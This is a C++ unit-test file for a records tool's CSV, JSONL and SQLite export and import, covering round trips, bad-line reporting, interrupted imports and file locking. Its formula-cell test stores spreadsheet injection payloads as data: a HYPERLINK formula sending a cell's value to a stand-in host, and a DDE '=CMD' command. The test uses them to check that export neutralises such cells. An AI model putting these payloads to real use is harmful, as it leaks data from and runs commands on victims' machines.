// The tools end to end on real folders: export, import into an empty folder, export again;
// bad lines refused with nothing written; the folder refused while the program holds it.
#include <sqlite3.h>
#include <stdlib.h>
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <sstream>

#include "platform/files.h"
#include "platform/memory_files.h"
#include "storage/engine.h"
#include "storage/set_move.h"
#include "tools/records-io/export.h"
#include "tools/records-io/folder.h"
#include "tools/records-io/import.h"
#include "tools/records-io/text_formats.h"

namespace corvane::records_io {
namespace {

namespace fsys = std::filesystem;
using storage::ADD;
using storage::ASS;
using storage::CON;
using storage::Engine;
using storage::FileId;
using storage::HIS;
using storage::REL;
using storage::SUB;

class Folder : public ::testing::Test {
 protected:
  Folder() {
    std::string tmpl = (fsys::temp_directory_path() / "corvane-io-XXXXXX").string();
    if (!::mkdtemp(tmpl.data())) throw std::runtime_error("mkdtemp");
    root_ = tmpl;
  }
  ~Folder() override {
    std::error_code ec;
    fsys::remove_all(root_, ec);
  }
  std::string path(const std::string& name) const { return root_ + "/" + name; }

  // A set with every field kind: dates and blank dates, decimals, reals, one-letter answers,
  // notes with line breaks and accented letters, a deleted record (a gap in the record
  // numbers) and a contact whose key value is blank (left out of key order).
  void make_fixture(const std::string& dir) {
    ::mkdir(dir.c_str(), 0777);
    storage::EngineOptions quick;
    quick.durable = false;  // the fixture's own writes need no commits
    Engine db(fs_, dir, nullptr, quick);
    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
    auto add = [&](FileId f) {
      db.ADD(f);
      ASSERT_EQ(db.ERRORCODE(), 0);
    };
    db.CLEAR(FileId::Subject);
    db.set(SUB.NAME, "GARCIA ROSA");
    db.set(SUB.MONIKER, "LA G\x90RA");  // É
    db.set(SUB.GMADMIT, "Y");
    db.set(SUB.GMASSOC, "N");
    db.set(SUB.DOB, 73000);
    db.set(SUB.HGT, 504);
    db.set(SUB.PHONE, 7145550199.0);
    db.set(SUB.ZIP, 927010000.0);
    db.set(SUB.SCARS, "TATTOO \"13\", LEFT ARM");
    add(FileId::Subject);
    db.CLEAR(FileId::Subject);
    db.set(SUB.NAME, "DELETED LATER");
    add(FileId::Subject);
    db.CLEAR(FileId::Subject);
    db.set(SUB.NAME, "DOE, JOHN");  // blank date of birth, zero numbers
    db.set(SUB.SEARCH, "Y");
    add(FileId::Subject);
    db.GET(FileId::Subject, 2);
    db.DELETE(FileId::Subject);

    db.CLEAR(FileId::Contacts);
    db.set(CON.NAME, "GARCIA ROSA");
    db.set(CON.DATE, 109000);
    db.set(CON.CONTACT, 123);
    db.set(CON.OFFICER, "DLM");
    db.set(CON.LOCATION, "PARK, BEHIND THE SCHOOL");
    auto line = [](std::string t) { return t + std::string(50 - t.size(), ' '); };
    db.memo(CON.TEXT).set_text(line("SEEN WITH TWO MEN IN A GREY CAR; SHE SAID SHE WAS") +
                               line("") + "WAITING FOR A FRIEND AT THE CAF\x90 \\ \"X\"");
    add(FileId::Contacts);
    db.CLEAR(FileId::Contacts);  // blank name and no date: no key entry
    db.set(CON.OFFICER, "ABC");
    add(FileId::Contacts);

    db.CLEAR(FileId::Associat);
    db.set(ASS.NAME, "GARCIA ROSA");
    db.set(ASS.ASSOCIATE, "M\x9ALLER HANS");  // Ü
    add(FileId::Associat);
    db.CLEAR(FileId::Relcase);
    db.set(REL.NAME, "GARCIA ROSA");
    db.set(REL.CASE_NUMBER, "26-001234");
    db.set(REL.CODE, "SUSP");
    db.set(REL.TYPE, "459 PC");
    add(FileId::Relcase);
    db.CLEAR(FileId::History);
    db.set(HIS.NAME, "GARCIA ROSA");
    db.set(HIS.DATE, 69035.0);
    db.memo(HIS.TEXT).set_text("ARRESTED\t" + std::string(251, 'X') +
                               "END");  // spans two note blocks
    add(FileId::History);
    db.CLEAR(FileId::Address);
    db.set(ADD.NAME, "DOE, JOHN");
    db.set(ADD.ADDRESS, "1420 EAST 4TH ST");
    db.set(ADD.DATE, 80000);
    db.set(ADD.CITY_STATE, "SANTA ANA CA");
    db.set(ADD.PHONE, 7145550100.0);
    add(FileId::Address);
  }

  static std::string read_file(const std::string& p) {
    std::ifstream in(p, std::ios::binary);
    std::stringstream ss;
    ss << in.rdbuf();
    return ss.str();
  }
  static void write_file(const std::string& p, const std::string& text) {
    std::ofstream(p, std::ios::binary) << text;
  }

  void do_export(const std::string& dir, Format f, const std::string& out,
                 std::optional<int32_t> since = {}, uint32_t sqlite_run = 0) {
    ExportOptions o;
    o.dir = dir;
    o.format = f;
    o.out = out;
    o.since = since;
    o.sqlite_run = sqlite_run;
    export_folder(fs_, o);
  }
  // Everything a SQLite file holds as text: its schema in order, then every table's rows in
  // rowid order with each value's type, then the result of its integrity check (which also
  // checks each index against its table).
  static std::string sqlite_contents(const std::string& file) {
    sqlite3* db = nullptr;
    std::string r;
    if (sqlite3_open_v2(file.c_str(), &db, SQLITE_OPEN_READONLY, nullptr) != SQLITE_OK) {
      sqlite3_close(db);
      return "cannot open";
    }
    auto all = [&](const std::string& sql) {
      sqlite3_stmt* s = nullptr;
      if (sqlite3_prepare_v2(db, sql.c_str(), -1, &s, nullptr) != SQLITE_OK) {
        r += "error: " + std::string(sqlite3_errmsg(db)) + "\n";
        return;
      }
      while (sqlite3_step(s) == SQLITE_ROW) {
        for (int c = 0; c < sqlite3_column_count(s); ++c) {
          const unsigned char* t = sqlite3_column_text(s, c);
          r += std::string(c ? "|" : "") + std::to_string(sqlite3_column_type(s, c)) + ":" +
               (t ? reinterpret_cast<const char*>(t) : "");
        }
        r += "\n";
      }
      sqlite3_finalize(s);
    };
    all("SELECT type, name, tbl_name, sql FROM sqlite_master ORDER BY rowid");
    for (const char* t : {"subject", "contacts", "associat", "relcase", "history", "address"})
      all(std::string("SELECT * FROM ") + t + " ORDER BY rowid");
    all("PRAGMA integrity_check");
    sqlite3_close(db);
    return r;
  }
  // allow_unknown: the fixture's contact with a blank name (no subject's) is let through.
  ImportResult do_import(const std::string& dir, Format f, const std::string& in,
                         bool append = false, bool allow_unknown = true) {
    ImportOptions o;
    o.dir = dir;
    o.format = f;
    o.in = in;
    o.append = append;
    o.allow_unknown_subjects = allow_unknown;
    return import_folder(fs_, o);
  }

  // Every live record of every file, as (record number, data bytes, note) lines.
  std::string records(const std::string& dir) { return records(fs_, dir); }
  static std::string records(platform::FileSystem& fs, const std::string& dir) {
    std::string out;
    FolderReader r(fs, dir);
    for (int i = 0; i < storage::kFileCount; ++i)
      r.each(FileId(i),
             [&](uint32_t n, const storage::RecordBuffer& rec, const storage::MemoBuffer* memo) {
               out += std::to_string(i) + "/" + std::to_string(n) + ":" +
                      std::string(reinterpret_cast<const char*>(rec.data()), rec.size()) +
                      (memo ? memo->text() : "") + "\n";
             });
    return out;
  }

  platform::PosixFileSystem fs_;
  std::string root_;
};

TEST_F(Folder, CsvAndJsonRoundTripsGiveTheSameOutputAndTheSameRecords) {
  make_fixture(path("src"));
  for (Format f : {Format::Csv, Format::Jsonl}) {
    SCOPED_TRACE(f == Format::Csv ? "csv" : "jsonl");
    const std::string tag = f == Format::Csv ? "csv" : "jsonl";
    do_export(path("src"), f, path(tag + "1"));
    ImportResult r = do_import(path(tag + "-dst"), f, path(tag + "1"));
    ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
    EXPECT_EQ(r.records[0], 2u);
    EXPECT_EQ(r.unknown_subjects, 2u);  // the blank-named contact, the associate MÜLLER HANS
    do_export(path(tag + "-dst"), f, path(tag + "2"));
    if (f == Format::Csv) {
      for (const char* n : {"SUBJECT", "CONTACTS", "ASSOCIAT", "RELCASE", "HISTORY", "ADDRESS"})
        EXPECT_EQ(read_file(path(tag + "1/") + n + ".csv"),
                  read_file(path(tag + "2/") + n + ".csv"))
            << n;
    } else {
      EXPECT_EQ(read_file(path(tag + "1")), read_file(path(tag + "2")));
    }
    EXPECT_EQ(records(path("src")), records(path(tag + "-dst")));
  }
  // What the files hold, as written out.
  const std::string subjects = read_file(path("csv1/SUBJECT.csv"));
  EXPECT_NE(subjects.find("\r\n1,GARCIA ROSA,LA GÉRA,Y,N,,2000-11-09,"), std::string::npos)
      << subjects;
  EXPECT_NE(subjects.find(",7145550199,927010000,"), std::string::npos);
  EXPECT_NE(subjects.find("\"TATTOO \"\"13\"\", LEFT ARM\""), std::string::npos);
  EXPECT_NE(subjects.find("\r\n3,\"DOE, JOHN\",,,,,,"), std::string::npos);  // record 2 was deleted
  const std::string contacts = read_file(path("csv1/CONTACTS.csv"));
  EXPECT_NE(contacts.find("\"SEEN WITH TWO MEN IN A GREY CAR; SHE SAID SHE WAS\n\nWAITING FOR A "
                          "FRIEND AT THE CAFÉ \\ \"\"X\"\"\""),
            std::string::npos)
      << contacts;
  EXPECT_NE(contacts.find("\r\n2,,,0,ABC,,\r\n"), std::string::npos);
  const std::string json = read_file(path("jsonl1"));
  EXPECT_NE(
      json.find(
          R"({"file":"HISTORY","RECNO":1,"HIS:NAME":"GARCIA ROSA","HIS:DATE":"1990-01-01","HIS:TEXT":"ARRESTED○XXX)"),
      std::string::npos)
      << json;
  EXPECT_NE(json.find(R"("CON:DATE":"2099-06-03","CON:CONTACT":123,)"), std::string::npos);
  EXPECT_NE(json.find(R"("SUB:DOB":null,)"), std::string::npos);
}

TEST_F(Folder, SqliteHasTypedTablesAnIndexAndTheJoinedViews) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Sqlite, path("out.sqlite"));
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(path("out.sqlite").c_str(), &db), SQLITE_OK);
  auto one = [&](const char* sql) {
    sqlite3_stmt* s = nullptr;
    EXPECT_EQ(sqlite3_prepare_v2(db, sql, -1, &s, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    std::string r;
    if (s && sqlite3_step(s) == SQLITE_ROW)
      for (int c = 0; c < sqlite3_column_count(s); ++c) {
        const unsigned char* t = sqlite3_column_text(s, c);
        r += (c ? "|" : "") + std::string(t ? reinterpret_cast<const char*>(t) : "NULL");
      }
    sqlite3_finalize(s);
    return r;
  };
  EXPECT_EQ(one("SELECT count(*) FROM subject"), "2");
  EXPECT_EQ(one("SELECT typeof(hgt), typeof(phone), typeof(dob), dob FROM subject WHERE recno = 1"),
            "integer|real|text|2000-11-09");
  EXPECT_EQ(one("SELECT subject_recno, date, officer, contact FROM subject_contacts"),
            "1|2099-06-03|DLM|123");
  EXPECT_EQ(one("SELECT subject_recno, city_state FROM subject_address WHERE name = 'DOE, JOHN'"),
            "3|SANTA ANA CA");
  EXPECT_EQ(
      one("SELECT count(*) FROM sqlite_master WHERE type = 'index' AND name = 'contacts_name'"),
      "1");
  sqlite3_close(db);
}

// Subjects of one name share its records: each record is in its view once, beside the
// first of them (the lowest record number).
TEST_F(Folder, SqliteViewsGiveEachRecordOnceWhenSubjectsShareAName) {
  make_fixture(path("src"));
  {
    Engine db(fs_, path("src"), nullptr);
    db.OPEN(FileId::Subject);
    for (const char* name : {"GARCIA ROSA", "Garcia Rosa", "Doe, John"}) {
      db.CLEAR(FileId::Subject);
      db.set(SUB.NAME, name);
      db.ADD(FileId::Subject);
      ASSERT_EQ(db.ERRORCODE(), 0);
    }
    db.close_all();
  }
  do_export(path("src"), Format::Sqlite, path("out.sqlite"));
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(path("out.sqlite").c_str(), &db), SQLITE_OK);
  auto all = [&](const char* sql) {
    sqlite3_stmt* s = nullptr;
    EXPECT_EQ(sqlite3_prepare_v2(db, sql, -1, &s, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    std::string r;
    while (s && sqlite3_step(s) == SQLITE_ROW) {
      const unsigned char* t = sqlite3_column_text(s, 0);
      r += std::string(t ? reinterpret_cast<const char*>(t) : "NULL") + ";";
    }
    sqlite3_finalize(s);
    return r;
  };
  EXPECT_EQ(all("SELECT count(*) FROM subject"), "5;");
  EXPECT_EQ(all("SELECT subject_recno FROM subject_contacts"), "1;");
  EXPECT_EQ(all("SELECT subject_recno FROM subject_associat"), "1;");
  EXPECT_EQ(all("SELECT subject_recno FROM subject_history"), "1;");
  EXPECT_EQ(all("SELECT subject_recno FROM subject_address"), "3;");
  sqlite3_close(db);
}

// A stored day number that is no day goes out as its number: a whole number as an integer
// when it fits one, else as the real it is (never as a cast that does not fit).
TEST_F(Folder, SqliteKeepsHugeWholeNumbersAsReals) {
  const std::string dir = path("huge");
  ::mkdir(dir.c_str(), 0777);
  const double values[] = {
      1e308,   -1e308, 9223372036854775808.0, -9223372036854775808.0, -9223372036854777856.0,
      123456.0};
  {
    Engine db(fs_, dir, nullptr);
    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
    for (double v : values) {
      db.CLEAR(FileId::History);
      db.set(HIS.NAME, "X");
      db.set(HIS.DATE, v);
      db.ADD(FileId::History);
      ASSERT_EQ(db.ERRORCODE(), 0);
    }
  }
  do_export(dir, Format::Sqlite, path("huge.sqlite"));
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(path("huge.sqlite").c_str(), &db), SQLITE_OK);
  sqlite3_stmt* s = nullptr;
  ASSERT_EQ(sqlite3_prepare_v2(db, "SELECT typeof(date), date FROM history ORDER BY recno", -1, &s,
                               nullptr),
            SQLITE_OK);
  std::vector<std::string> got;
  while (sqlite3_step(s) == SQLITE_ROW)
    got.push_back(std::string(reinterpret_cast<const char*>(sqlite3_column_text(s, 0))) + " " +
                  std::to_string(sqlite3_column_double(s, 1)));
  sqlite3_finalize(s);
  sqlite3_close(db);
  ASSERT_EQ(got.size(), std::size(values));
  for (size_t i = 0; i < got.size(); ++i) {
    const bool fits = values[i] >= -9223372036854775808.0 && values[i] < 9223372036854775808.0;
    EXPECT_EQ(got[i], std::string(fits ? "integer " : "real ") + std::to_string(values[i]));
  }
}

// A text that a spreadsheet would run as a formula leaves in the CSV with an apostrophe in
// front (one that begins with an apostrophe too, so that the rule undoes exactly); the import
// takes it away again, and --raw-cells writes and reads every cell as it is.
TEST_F(Folder, FormulaCellsLeaveTheCsvAsTextAndComeBackExactly) {
  const std::string dir = path("formulas");
  ::mkdir(dir.c_str(), 0777);
  const std::vector<std::string> locations = {"=HYPERLINK(\"HTTP://X.EX/?\"&B2;\"SEE\")",
                                              "=1+2",
                                              "+1",
                                              "-2",
                                              "@SUM(A1)",
                                              "'=1+2",
                                              "'QUOTED",
                                              "''",
                                              "O'BRIEN = 1",
                                              "PLAIN"};
  {
    Engine db(fs_, dir, nullptr);
    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
    db.CLEAR(FileId::Subject);
    db.set(SUB.NAME, "=CMD|' /C CALC'!A0");
    db.ADD(FileId::Subject);
    for (const std::string& l : locations) {
      db.CLEAR(FileId::Contacts);
      db.set(CON.NAME, "=CMD|' /C CALC'!A0");
      db.set(CON.LOCATION, l);
      db.memo(CON.TEXT).set_text(l);
      db.ADD(FileId::Contacts);
      ASSERT_EQ(db.ERRORCODE(), 0);
    }
  }
  const std::string want = records(dir);
  for (bool raw : {false, true}) {
    SCOPED_TRACE(raw ? "raw cells" : "guarded cells");
    const std::string out = path(raw ? "raw" : "guarded");
    ExportOptions e;
    e.dir = dir;
    e.out = out;
    e.raw_cells = raw;
    export_folder(fs_, e);
    // The cells as a spreadsheet reads them: CON:NAME, CON:LOCATION and CON:TEXT of each row.
    std::unique_ptr<std::FILE, int (*)(std::FILE*)> f(
        std::fopen((out + "/CONTACTS.csv").c_str(), "rb"), &std::fclose);
    ASSERT_TRUE(f);
    CsvReader reader(f.get());
    std::vector<std::string> cells;
    std::string error;
    ASSERT_TRUE(reader.next(&cells, &error));
    const auto col = [&](const char* n) {
      return size_t(std::find(cells.begin(), cells.end(), n) - cells.begin());
    };
    const size_t name = col("CON:NAME"), location = col("CON:LOCATION"), text = col("CON:TEXT");
    for (const std::string& l : locations) {
      ASSERT_TRUE(reader.next(&cells, &error));
      ASSERT_EQ(error, "");
      const bool guarded =
          !raw && (l[0] == '=' || l[0] == '+' || l[0] == '-' || l[0] == '@' || l[0] == '\'');
      EXPECT_EQ(cells.at(location), (guarded ? "'" : "") + l);
      EXPECT_EQ(cells.at(text), (guarded ? "'" : "") + l);
      EXPECT_EQ(cells.at(name), raw ? "=CMD|' /C CALC'!A0" : "'=CMD|' /C CALC'!A0");
    }
    ImportOptions o;
    o.dir = path(raw ? "raw-dst" : "guarded-dst");
    o.in = out;
    o.raw_cells = raw;
    ImportResult r = import_folder(fs_, o);
    ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
    EXPECT_EQ(records(o.dir), want);
  }
}

TEST_F(Folder, SinceKeepsDatedRecordsFromThatDayAndTheUndatedFilesWhole) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Jsonl, path("since"), parse_iso_date("2000-01-01"));
  const std::string json = read_file(path("since"));
  EXPECT_NE(json.find(R"("CON:DATE":"2099-06-03")"), std::string::npos);
  EXPECT_NE(json.find(R"({"file":"CONTACTS","RECNO":2,)"),
            std::string::npos);                                     // no date: cannot tell
  EXPECT_EQ(json.find(R"({"file":"HISTORY")"), std::string::npos);  // 1990
  EXPECT_NE(json.find(R"({"file":"ADDRESS")"), std::string::npos);  // 2019
  EXPECT_NE(json.find(R"({"file":"SUBJECT","RECNO":1,)"),
            std::string::npos);  // undated files whole
}

// Replaces line `line` (from 1) of a file; line 0 appends one.
void set_line(const std::string& path, size_t line, const std::string& text) {
  std::ifstream in(path, std::ios::binary);
  std::vector<std::string> lines;
  for (std::string l; std::getline(in, l);) lines.push_back(l);
  in.close();
  if (line == 0) lines.push_back(text + "\r");
  else lines.at(line - 1) = text + "\r";
  std::ofstream out(path, std::ios::binary | std::ios::trunc);
  for (const std::string& l : lines) out << l << "\n";
}

TEST_F(Folder, EachKindOfBadLineIsReportedWithItsPlaceAndNothingIsWritten) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("good"));
  do_export(path("src"), Format::Jsonl, path("good.jsonl"));
  const std::string name31(31, 'N');
  // The fixture's notes span lines: contact 1 is on lines 2-4, history 1 on lines 2-6.
  struct Bad {
    const char* file;  // in the CSV folder, or "jsonl"
    size_t line;
    std::string text;
    const char* expected;
  } cases[] = {
      {"SUBJECT.csv", 0, "9,X", "SUBJECT.csv:4: expected 43 fields, found 2"},
      {"CONTACTS.csv", 5, "2,GARCIA ROSA,2026-02-30,0,DLM,PARK,",
       "CONTACTS.csv:5: CON:DATE: not a date of 1801-2099"},
      {"SUBJECT.csv", 2, "1," + name31 + std::string(41, ','),
       "SUBJECT.csv:2: SUB:NAME: too long: 31 characters, at most 30"},
      {"ASSOCIAT.csv", 1, "RECNO,ASS:NAME,name", "ASSOCIAT.csv:1: name: named twice in the header"},
      {"ASSOCIAT.csv", 1, "RECNO,ASS:NAME,ASS:FRIEND",
       "ASSOCIAT.csv:1: ASS:FRIEND: not a field of ASSOCIAT"},
      {"ASSOCIAT.csv", 1, std::string("RECNO,ASS:NAME,ASS:\0X\x1B", 22),
       "ASSOCIAT.csv:1: ASS:\\0X\\x1B: not a field of ASSOCIAT"},
      {"ADDRESS.csv", 0, "1,X,,,,", "ADDRESS.csv:3: RECNO: record number 1 given twice"},
      {"ADDRESS.csv", 0, "5000000,X,,,,",
       "ADDRESS.csv:3: RECNO: record number 5000000 leaves more than"},
      {"HISTORY.csv", 0, "2,X,,\"unclosed", "HISTORY.csv:7: quoted field not closed"},
      {"jsonl", 3, R"({"file":"RELCASE","REL:NAME":"X","REL:CODE":"TOO LONG"})",
       "bad.jsonl:3: REL:CODE: too long"},
      {"jsonl", 1, R"({"file":"NOTAFILE"})",
       "bad.jsonl:1: file: a member \"file\" naming a data file"},
      {"jsonl", 1, R"({"file":"SUBJECT","SUB:\u0000X":1})",
       "bad.jsonl:1: SUB:\\0X: not a field of SUBJECT"},
      {"jsonl", 2, R"({"file":"SUBJECT","SUB:HGT":true})",
       "bad.jsonl:2: SUB:HGT: true or false is no value"},
  };
  for (const Bad& b : cases) {
    SCOPED_TRACE(b.expected);
    std::error_code ec;
    fsys::remove_all(path("bad"), ec);
    fsys::remove_all(path("bad.jsonl"), ec);
    const bool json = std::string(b.file) == "jsonl";
    if (json) {
      fsys::copy_file(path("good.jsonl"), path("bad.jsonl"));
      set_line(path("bad.jsonl"), b.line, b.text);
    } else {
      fsys::copy(path("good"), path("bad"));
      set_line(path("bad/") + b.file, b.line, b.text);
    }
    ::mkdir(path("dst").c_str(), 0777);  // an empty folder stays empty
    ImportResult r = do_import(path("dst"), json ? Format::Jsonl : Format::Csv,
                               path(json ? "bad.jsonl" : "bad"));
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.problem_count, 1u);
    EXPECT_EQ(to_text(r.problems.at(0)).rfind(b.expected, 0), 0u) << to_text(r.problems.at(0));
    EXPECT_TRUE(fsys::is_empty(path("dst")));
    for (const auto& e : fsys::directory_iterator(root_))
      EXPECT_EQ(e.path().filename().string().find(".dst"), std::string::npos);
  }
}

TEST_F(Folder, ImportIntoAFolderWithOtherFilesLeavesThemAndAddsTheSet) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  ::mkdir(path("dst").c_str(), 0777);
  write_file(path("dst/CORVANE.HLP"), "help");
  ASSERT_TRUE(do_import(path("dst"), Format::Csv, path("csv")).ok());
  EXPECT_EQ(read_file(path("dst/CORVANE.HLP")), "help");
  EXPECT_EQ(records(path("src")), records(path("dst")));
  // A folder that now holds the files takes more only with append.
  EXPECT_THROW(do_import(path("dst"), Format::Csv, path("csv")), ToolError);
}

// The names in a folder, in order.
std::vector<std::string> entries(const std::string& dir) {
  std::vector<std::string> names;
  for (const auto& e : fsys::directory_iterator(dir)) names.push_back(e.path().filename());
  std::sort(names.begin(), names.end());
  return names;
}

// An import into a folder holding other files, killed after any number of its renames (none,
// a key file without its data file, all but the marker's removal): the next start of the
// program or the next import finishes the move, so that every record arrives and nothing of
// the move is left behind.
TEST_F(Folder, AnImportKilledAtAnyRenameIsFinishedByTheNextStartOrImport) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  const std::string want = records(path("src"));
  ::mkdir(path("whole").c_str(), 0777);
  write_file(path("whole/CORVANE.HLP"), "help");
  ASSERT_TRUE(do_import(path("whole"), Format::Csv, path("csv")).ok());
  const std::vector<std::string> complete = entries(path("whole"));
  const int renames = int(complete.size()) - 1;  // every file but the help file
  for (int k = 0; k <= renames; ++k) {
    for (bool by_import : {false, true}) {
      const std::string dir = path("dst" + std::to_string(k) + (by_import ? "i" : "s"));
      SCOPED_TRACE(dir);
      ::mkdir(dir.c_str(), 0777);
      write_file(dir + "/CORVANE.HLP", "help");
      ImportOptions o;
      o.dir = dir;
      o.in = path("csv");
      o.allow_unknown_subjects = true;  // the fixture's blank-named contact and associate
      o.stop_after_renames = k;
      ASSERT_TRUE(import_folder(fs_, o).left_off);
      ASSERT_TRUE(fsys::exists(dir + "/CORVANE.MOV"));
      if (k == 0) {
        // A part of a set is not read as if it were the folder's records.
        ExportOptions e;
        e.dir = dir;
        e.out = path("partial-out" + std::to_string(by_import));
        EXPECT_THROW(export_folder(fs_, e), ToolError);
      }
      if (by_import) {
        try {
          do_import(dir, Format::Csv, path("csv"));
          ADD_FAILURE() << "a folder holding the set takes more only with append";
        } catch (const ToolError& e) {
          EXPECT_NE(std::string(e.what()).find("was finished"), std::string::npos) << e.what();
        }
      } else {
        const storage::Settled s = storage::settle_set_move(dir);
        EXPECT_EQ(s.what, storage::Settled::Finished) << s.message;
      }
      EXPECT_EQ(entries(dir), complete);
      EXPECT_EQ(records(dir), want);
    }
  }
}

// When a file of the move has gone from both places, the move cannot be finished: the files
// already moved are taken out again and the import runs anew. Temporary folders of killed
// imports, in the folder and beside it, are cleared; one an import still holds is left.
TEST_F(Folder, AMoveThatCannotBeFinishedIsUndoneAndLeftoversAreCleared) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  ::mkdir(path("dst").c_str(), 0777);
  write_file(path("dst/CORVANE.HLP"), "help");
  ImportOptions o;
  o.dir = path("dst");
  o.in = path("csv");
  o.allow_unknown_subjects = true;  // the fixture's blank-named contact and associate
  o.stop_after_renames = 3;
  ASSERT_TRUE(import_folder(fs_, o).left_off);
  std::string tmp;
  for (const std::string& n : entries(path("dst")))
    if (n.starts_with(".corvane-import-")) tmp = path("dst/" + n);
  ASSERT_FALSE(tmp.empty());
  ASSERT_TRUE(fsys::remove(tmp + "/SUBJECT.DAT"));  // not yet moved, and now gone
  for (const char* leftover : {"dst/.corvane-import-1", "dst/.corvane-import-2", ".dst.import-3"})
    fsys::create_directories(path(leftover) + "/sub");
  storage::HeldFolder live;
  ASSERT_EQ(live.make(path(".dst.import-4")), "");

  const storage::Settled s = storage::settle_set_move(path("dst"));
  EXPECT_EQ(s.what, storage::Settled::Undone) << s.message;
  EXPECT_NE(s.message.find("SUBJECT.DAT: in neither folder"), std::string::npos) << s.message;
  EXPECT_EQ(entries(path("dst")), std::vector<std::string>{"CORVANE.HLP"});
  EXPECT_FALSE(fsys::exists(path(".dst.import-3")));
  EXPECT_TRUE(fsys::exists(path(".dst.import-4")));

  ASSERT_TRUE(do_import(path("dst"), Format::Csv, path("csv")).ok());
  EXPECT_EQ(records(path("dst")), records(path("src")));
}

TEST_F(Folder, WhileTheProgramHoldsTheFilesExportAndAppendAreRefused) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  const std::string before = records(path("src"));
  {
    Engine program(fs_, path("src"), nullptr);  // the program as it runs: every file open
    for (int i = 0; i < storage::kFileCount; ++i) program.OPEN(FileId(i));
    for (Format f : {Format::Csv, Format::Sqlite}) {
      try {
        do_export(path("src"), f, path("held"));
        ADD_FAILURE() << "export ran while the files were held";
      } catch (const ToolError& e) {
        EXPECT_NE(std::string(e.what()).find("in use (ACCESS DENIED)"), std::string::npos)
            << e.what();
      }
    }
    try {
      do_import(path("src"), Format::Csv, path("csv"), true);
      ADD_FAILURE() << "import ran while the files were held";
    } catch (const ToolError& e) {
      EXPECT_NE(std::string(e.what()).find("in use (ACCESS DENIED)"), std::string::npos)
          << e.what();
    }
  }
  EXPECT_FALSE(fsys::exists(path("held")));
  EXPECT_EQ(records(path("src")), before);

  // Once the program has ended, append adds every record again under new numbers.
  ImportResult r = do_import(path("src"), Format::Csv, path("csv"), true);
  ASSERT_TRUE(r.ok());
  EXPECT_EQ(r.records[0], 2u);
  FolderReader reader(fs_, path("src"));
  EXPECT_EQ(reader.slots(FileId::Subject), 4u);  // the freed slot 2 reused, then slot 4
  EXPECT_EQ(reader.slots(FileId::Contacts), 4u);
}

TEST_F(Folder, AppendChecksEveryLineBeforeAddingAny) {
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  set_line(path("csv/ADDRESS.csv"), 0, "7,X,,not a date,,");
  const std::string before = records(path("src"));
  ImportResult r = do_import(path("src"), Format::Csv, path("csv"), true);
  ASSERT_FALSE(r.ok());
  EXPECT_EQ(to_text(r.problems.at(0)),
            "ADDRESS.csv:3: ADD:DATE: not a date of 1801-2099 (YYYY-MM-DD)");
  EXPECT_EQ(records(path("src")), before);
}

// Append into a folder whose log was written for other files (another folder's, copied in):
// the open keeps it aside unreplayed as the program would, and the append says so and adds
// nothing, for the user to look first.
TEST_F(Folder, AppendBesideALogOfOtherFilesNamesItAndAddsNothing) {
  using platform::MemoryFileSystem;
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  MemoryFileSystem mem;
  for (const auto& e : fsys::directory_iterator(path("src"))) {
    const std::string bytes = read_file(e.path().string());
    mem.set_contents(e.path().string(), std::vector<uint8_t>(bytes.begin(), bytes.end()));
  }
  const std::string before = records(mem, path("src"));
  const std::string log = path("src") + "/CORVANE.LOG";
  {
    MemoryFileSystem other;
    {
      Engine e(other, path("src"), nullptr);
      e.CREATE(FileId::Subject);
      e.CLEAR(FileId::Subject);
      e.set(SUB.NAME, "ELSEWHERE");
      e.ADD(FileId::Subject);
      other.crash(MemoryFileSystem::Crash::Drop);
    }
    mem.set_contents(log, other.contents(log));
  }
  ImportOptions o;
  o.dir = path("src");
  o.in = path("csv");
  o.append = true;
  try {
    import_folder(mem, o);
    ADD_FAILURE() << "appended beside a log of other files";
  } catch (const ToolError& e) {
    const std::string what = e.what();
    EXPECT_NE(what.find("CORVANE.LOG: written for other files"), std::string::npos) << what;
    EXPECT_NE(what.find("kept aside as CORVANE.L00"), std::string::npos) << what;
    EXPECT_NE(what.find("nothing was added"), std::string::npos) << what;
  }
  EXPECT_EQ(records(mem, path("src")), before);
  EXPECT_TRUE(mem.exists(path("src") + "/CORVANE.L00"));
}

// Append stopped at any write or flush (the tool killed, the disk gone, then a power cut),
// or meeting one failed write or flush and going on: the next open finds the records as they
// were or with every line added, never a part of them. The tool tells success only when the
// records are there, and a failure after which they appear says that they may.
TEST_F(Folder, AppendCutOffAtAnyWriteAddsAllOrNothing) {
  using platform::MemoryFileSystem;
  make_fixture(path("src"));
  do_export(path("src"), Format::Csv, path("csv"));
  auto load = [&](MemoryFileSystem& mem) {
    for (const auto& e : fsys::directory_iterator(path("src"))) {
      const std::string bytes = read_file(e.path().string());
      mem.set_contents(e.path().string(), std::vector<uint8_t>(bytes.begin(), bytes.end()));
    }
  };
  ImportOptions o;
  o.dir = path("src");
  o.in = path("csv");
  o.append = true;
  o.allow_unknown_subjects = true;  // the fixture's blank-named contact
  MemoryFileSystem whole;
  load(whole);
  const std::string before = records(whole, o.dir);
  const uint64_t writes0 = whole.writes(), syncs0 = whole.syncs();
  ASSERT_TRUE(import_folder(whole, o).ok());
